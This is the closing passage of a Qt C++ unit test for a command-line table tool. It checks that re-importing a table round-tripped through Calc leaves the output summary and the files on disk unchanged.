        QCOMPARE(run.err, QByteArray());
        QCOMPARE(run.exitCode, 0);
        // Calc's table applied back changes nothing, not even the texts Calc might take for
        // numbers, dates or formulas.
        QCOMPARE(run.out, summary(int(shownSamples().size()), 0, 0));
        QCOMPARE(snapshot(dir.path()), before);
    }
};

// Builds main with a core application and no GUI, then runs every slot of TstCliTable.
QTEST_GUILESS_MAIN(TstCliTable)
#include "tst_cli_table.moc"
